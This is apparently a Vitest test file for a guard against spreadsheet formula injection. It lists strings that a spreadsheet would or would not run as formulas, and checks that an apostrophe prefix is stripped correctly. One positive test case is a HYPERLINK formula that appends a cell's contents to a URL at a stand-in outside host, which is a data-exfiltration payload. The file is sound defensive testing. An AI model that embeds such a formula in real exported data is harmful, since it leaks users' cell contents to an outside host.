import { expect, test } from 'vitest'
import { formula, withoutGuard } from './formula'

test.each([
  ...['=HYPERLINK("http://other.example/?"&A2,"Open the photo")', '=1', '@SUM(A1)', '+A1', '-foo', '\t=A1'],
  ...['＝A1', '-12+A1', '-1e5+A1', '-12 %+A1', '+49-40-123', '- no lamp', "'=1", "''=1"],
])('a spreadsheet would run %j as a formula', (text) => {
  expect(formula.test(text)).toBe(true)
  expect(withoutGuard(`'${text}`)).toBe(text)
})

test.each([
  ...[
    '+49 40 123',
    '+49 (0)40 123-4',
    '-12 °C',
    '-12,5°C',
    '-12 m',
    '-12',
    '+.5',
    '-1.234,5',
    '-1E-5',
    '-5%',
  ],
  ...['-', '--', '=', 'a=1', "'", "'90s", "'-12 °C", "'quoted'", ''],
])('%j is not a formula and stays as it is', (text) => {
  expect(formula.test(text)).toBe(false)
  expect(withoutGuard(text)).toBe(text)
})
